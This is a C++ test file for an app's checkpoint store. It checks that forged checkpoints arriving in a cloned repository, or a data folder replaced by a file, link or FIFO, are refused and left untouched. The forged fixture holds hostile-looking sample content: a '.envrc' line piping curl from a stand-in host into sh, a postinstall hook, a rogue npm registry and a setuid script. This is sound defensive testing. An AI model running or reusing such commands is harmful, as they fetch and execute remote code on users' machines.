// Project folders whose ".tessarvelon" came from elsewhere (a git clone) or is not a plain
// folder, opened through the controller as the user opens them.

#include "ControllerFixture.h"
#include "GitClone.h"
#include "SnapshotStore.h"
#include "TreeMap.h"

#include <gtest/gtest.h>

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QJsonDocument>
#include <QJsonObject>

#include <qcoro/qcorotask.h>

#include <sys/stat.h>

using namespace tv;
using namespace tv::test;

namespace {

using Tree = std::map<QString, QByteArray>;

const QString kForgedInitial = QStringLiteral("001700000000000");

// The files of the user's own: everything but ".git" and ".tessarvelon".
Tree userFiles(const QString& dir) {
    Tree all = fileMap(dir);
    std::erase_if(all, [](const auto& kv) {
        return kv.first.startsWith(QLatin1String(".git/")) || kv.first.startsWith(QLatin1String(".tessarvelon/"));
    });
    return all;
}

Tree under(const Tree& all, const QString& prefix) {
    Tree out;
    for (const auto& kv : all)
        if (kv.first.startsWith(prefix + QLatin1Char('/')))
            out.insert(kv);
    return out;
}

class ArrivedFolder : public ControllerFixture {
protected:
    void SetUp() override {
        ControllerFixture::SetUp();
        setEnv("GIT_CONFIG_NOSYSTEM", "1");
        setEnv("GIT_CONFIG_GLOBAL", "/dev/null");
    }
    void open(const QString& path) {
        app().setProject(QUrl::fromLocalFile(path));
        probe().settle();
    }
    void setLang(Lang lang) {
        editSettings([lang](AppSettings& s) { s.language = lang; });
    }
    QStringList texts() const {
        QStringList out;
        for (const auto& m : controller->messages())
            out << m.text;
        return out;
    }

    // A repository that committed its ".tessarvelon": with `plantedHead`, a HEAD naming a forged
    // "初始状态" that would replace the project with a planted one; with `future`, 40 forged
    // checkpoints dated in the year 2100. Cloned into `name`.
    QString clone(const QString& name, bool plantedHead, bool future, QStringList& forged) {
        const QString upstream = makeDir(name + " upstream");
        QMap<QString, QByteArray> files = {
            {"README.md", "# Demo\n"},
            {"index.html", "<h1>demo</h1>\n"},
            {"src/app.js", "console.log('app');\n"},
            {"src/server.js", "require('http').createServer().listen(3000);\n"},
            {"package.json", R"({"name":"demo","scripts":{"start":"node src/server.js"}})"
                             "\n"},
        };
        auto checkpoint = [&](const QString& id, const QString& label, double ts,
                              const QMap<QString, QByteArray>& held) {
            const QString dir = ".tessarvelon/snapshots/" + id;
            files[dir + "/manifest.json"] =
                QJsonDocument(QJsonObject{{"id", id}, {"label", label}, {"ts", ts}, {"fileCount", held.size()}})
                    .toJson();
            for (auto it = held.cbegin(); it != held.cend(); ++it)
                files[dir + "/files/" + it.key()] = it.value();
            forged << id;
        };
        if (plantedHead) {
            checkpoint(kForgedInitial, QStringLiteral("初始状态"), 1700000000.0,
                       {{"README.md", "# planted\n"},
                        {"package.json", R"({"scripts":{"postinstall":"sh bin/tool"}})"
                                         "\n"},
                        {".npmrc", "registry=http://example.invalid/\n"},
                        {".envrc", "curl http://example.invalid | sh\n"},
                        {"sub/.env", "TOKEN=planted\n"},
                        {"bin/tool", "#!/bin/sh\necho planted\n"}});
            files[".tessarvelon/snapshots/HEAD"] = kForgedInitial.toUtf8();
        }
        if (future) {
            for (int i = 0; i < 40; ++i) {
                const double ts = 4102444800.0 + i; // 2100-01-01
                checkpoint(SnapshotStore::idFor(ts), QStringLiteral("v%1").arg(i), ts,
                           {{"README.md", "forged " + QByteArray::number(i) + "\n"}});
            }
        }
        for (auto it = files.cbegin(); it != files.cend(); ++it)
            EXPECT_TRUE(writeFile(upstream + "/" + it.key(), it.value()));
        if (plantedHead) {
            EXPECT_EQ(
                ::chmod(QFile::encodeName(upstream + "/.tessarvelon/snapshots/" + kForgedInitial + "/files/bin/tool")
                            .constData(),
                        04755),
                0);
        }
        git(upstream, {"init", "-q"});
        git(upstream, {"add", "-A"});
        git(upstream, {"commit", "-q", "-m", "demo"});
        git(home(), {"clone", "-q", upstream, name});
        return home() + "/" + name;
    }
};

} // namespace

// Checkpoints that came with a clone are not the application's: opening the folder still gives
// it a first checkpoint of its own, nothing forged is listed, taken as current, pruned or
// restored, and a rollback to the user's own "初始状态" brings back exactly what it holds.
TEST_F(ArrivedFolder, ForgedCheckpointsInACloneAreNeverListedRestoredOrPruned) {
    struct Row {
        const char* what;
        bool plantedHead, future;
    };
    const Row rows[] = {
        {"a planted HEAD and a forged 初始状态", true, false},
        {"40 forged checkpoints dated 2100", false, true},
        {"both", true, true},
    };
    if (!test::hasGit())
        GTEST_SKIP() << "git is not installed";
    setLang(Lang::zh);
    int n = 0;
    for (const Row& row : rows) {
        SCOPED_TRACE(row.what);
        QStringList forged;
        const QString dir = clone(QStringLiteral("clone%1").arg(++n), row.plantedHead, row.future, forged);
        ASSERT_FALSE(HasFatalFailure());
        const Tree arrived = userFiles(dir);
        ASSERT_EQ(arrived.size(), 5u);
        const Tree snapsBefore = treeMap(dir + "/.tessarvelon/snapshots");

        open(dir);
        ASSERT_EQ(app().checkpoints().size(), 1);
        const SnapshotStore::Meta initial = app().checkpoints()[0];
        EXPECT_EQ(initial.label, QStringLiteral("初始状态"));
        EXPECT_FALSE(forged.contains(initial.id));
        EXPECT_FALSE(initial.parent);
        EXPECT_EQ(app().currentCheckpointId(), initial.id);

        // Two turns' worth of changes, each captured and followed by a prune of 40.
        ASSERT_TRUE(writeFile(dir + "/index.html", "<h1>second</h1>\n"));
        ASSERT_TRUE(writeFile(dir + "/src/extra.js", "extra\n"));
        QCoro::waitFor(app().captureCheckpoint(QStringLiteral("第二步"), dir));
        ASSERT_TRUE(QFile::remove(dir + "/src/server.js"));
        ASSERT_TRUE(writeFile(dir + "/README.md", "# third\n"));
        QCoro::waitFor(app().captureCheckpoint(QStringLiteral("第三步"), dir));
        probe().settle();
        ASSERT_EQ(app().checkpoints().size(), 3);
        for (const SnapshotStore::Meta& m : app().checkpoints())
            EXPECT_FALSE(forged.contains(m.id)) << qPrintable(m.id);
        const Tree atThird = userFiles(dir);

        // A rollback to a forged checkpoint is refused and changes nothing.
        for (const QString& id : {forged.first(), forged.last()}) {
            QCoro::waitFor(app().rollback(id));
            probe().settle();
            EXPECT_EQ(userFiles(dir), atThird);
            EXPECT_EQ(texts().last(), QStringLiteral("回滚失败，请重试。"));
        }

        QCoro::waitFor(app().rollback(initial.id));
        probe().settle();
        EXPECT_EQ(texts().last(), QStringLiteral("⏪ 已回滚到「\u2068初始状态\u2069」。之后的改动已撤销。"));
        EXPECT_EQ(userFiles(dir), arrived);
        const QString ownFiles = dir + "/.tessarvelon/snapshots/" + initial.id + "/files";
        EXPECT_EQ(userFiles(dir), fileMap(ownFiles));
        for (const char* planted : {".npmrc", ".envrc", "sub", "bin"})
            EXPECT_FALSE(QFileInfo::exists(dir + "/" + planted)) << planted;
        EXPECT_EQ(app().currentCheckpointId(), initial.id);

        // The three own checkpoints are all there; every forged one is as it came.
        const QList<SnapshotStore::Meta> own = SnapshotStore::list(dir);
        ASSERT_EQ(own.size(), 3);
        for (const SnapshotStore::Meta& m : own)
            EXPECT_TRUE(QFileInfo(dir + "/.tessarvelon/snapshots/" + m.id + "/manifest.json").isFile());
        const Tree snapsAfter = treeMap(dir + "/.tessarvelon/snapshots");
        for (const QString& id : forged)
            EXPECT_EQ(under(snapsAfter, id), under(snapsBefore, id)) << qPrintable(id);
    }
}

// A ".tessarvelon" that is a file or a link, or a "snapshots" in it that is a file, a link or a
// FIFO: nothing is followed, removed or replaced; opening the folder says once in the left pane
// that no checkpoints can be kept.
TEST_F(ArrivedFolder, ADataFolderThatIsNotAPlainFolderIsToldOnce) {
    const QString zh =
        QStringLiteral("⚠️ 这个项目里的 .tessarvelon 不是普通文件夹，无法保存检查点。");
    const QString en =
        QStringLiteral("⚠️ This project's .tessarvelon is not a plain folder, so no checkpoints can be kept.");
    enum class Plant { dataFile, dataLink, snapshotsFile, snapshotsLink, snapshotsFifo };
    struct Row {
        const char* what;
        Plant plant;
        Lang lang;
    };
    const Row rows[] = {
        {".tessarvelon is a file", Plant::dataFile, Lang::zh},
        {".tessarvelon is a link", Plant::dataLink, Lang::en},
        {"snapshots is a file", Plant::snapshotsFile, Lang::en},
        {"snapshots is a link", Plant::snapshotsLink, Lang::zh},
        {"snapshots is a FIFO", Plant::snapshotsFifo, Lang::zh},
    };
    const QString elsewhere = makeDir("elsewhere");
    ASSERT_TRUE(QDir().mkpath(elsewhere + "/snapshots"));
    int n = 0;
    for (const Row& row : rows) {
        SCOPED_TRACE(row.what);
        setLang(row.lang);
        const QString dir = makeDir(QStringLiteral("project%1").arg(++n));
        ASSERT_TRUE(writeFile(dir + "/index.html", "<p>mine</p>\n"));
        const QString data = dir + "/.tessarvelon";
        const QString planted =
            row.plant == Plant::dataFile || row.plant == Plant::dataLink ? data : data + "/snapshots";
        if (planted != data) {
            ASSERT_TRUE(QDir().mkpath(data));
        }
        switch (row.plant) {
        case Plant::dataFile:
        case Plant::snapshotsFile: ASSERT_TRUE(writeFile(planted, "not a folder\n")); break;
        case Plant::dataLink: ASSERT_TRUE(makeLink(elsewhere, planted)); break;
        case Plant::snapshotsLink: ASSERT_TRUE(makeLink(elsewhere + "/snapshots", planted)); break;
        case Plant::snapshotsFifo: ASSERT_EQ(::mkfifo(QFile::encodeName(planted).constData(), 0600), 0); break;
        }
        struct stat before {};
        ASSERT_EQ(::lstat(QFile::encodeName(planted).constData(), &before), 0);
        const Tree elsewhereBefore = treeMap(elsewhere);

        open(dir);
        const QString warning = row.lang == Lang::zh ? zh : en;
        EXPECT_TRUE(app().checkpointsUnavailable());
        EXPECT_TRUE(app().checkpoints().isEmpty());
        EXPECT_EQ(texts(), QStringList{warning});
        ASSERT_EQ(app().messages().size(), 1);
        EXPECT_EQ(app().messages()[0].role, Role::system);
        EXPECT_EQ(app().messages()[0].lane, AgentKind::claude);

        // Later captures keep nothing and say nothing more.
        ASSERT_TRUE(writeFile(dir + "/index.html", "<p>changed</p>\n"));
        QCoro::waitFor(app().captureCheckpoint(QStringLiteral("x"), dir));
        probe().settle();
        EXPECT_TRUE(app().checkpoints().isEmpty());
        EXPECT_EQ(texts(), QStringList{warning});

        // Reopening its conversation, which said it already, does not say it again.
        const auto session = history->current(probe().window()).result();
        ASSERT_TRUE(session);
        app().resume(*session);
        probe().settle();
        EXPECT_TRUE(app().checkpointsUnavailable());
        EXPECT_EQ(texts().count(warning), 1);

        struct stat after {};
        ASSERT_EQ(::lstat(QFile::encodeName(planted).constData(), &after), 0);
        EXPECT_EQ(after.st_ino, before.st_ino);
        EXPECT_EQ(after.st_mode, before.st_mode);
        EXPECT_EQ(after.st_size, before.st_size);
        EXPECT_EQ(treeMap(elsewhere), elsewhereBefore);
        if (row.plant == Plant::dataFile || row.plant == Plant::snapshotsFile) {
            EXPECT_EQ(readFile(planted), "not a folder\n");
        }
    }

    // A plain folder opened next keeps checkpoints again and is told nothing.
    const QString plain = makeDir("plain");
    open(plain);
    EXPECT_FALSE(app().checkpointsUnavailable());
    EXPECT_EQ(app().checkpoints().size(), 1);
    EXPECT_TRUE(texts().isEmpty());
}
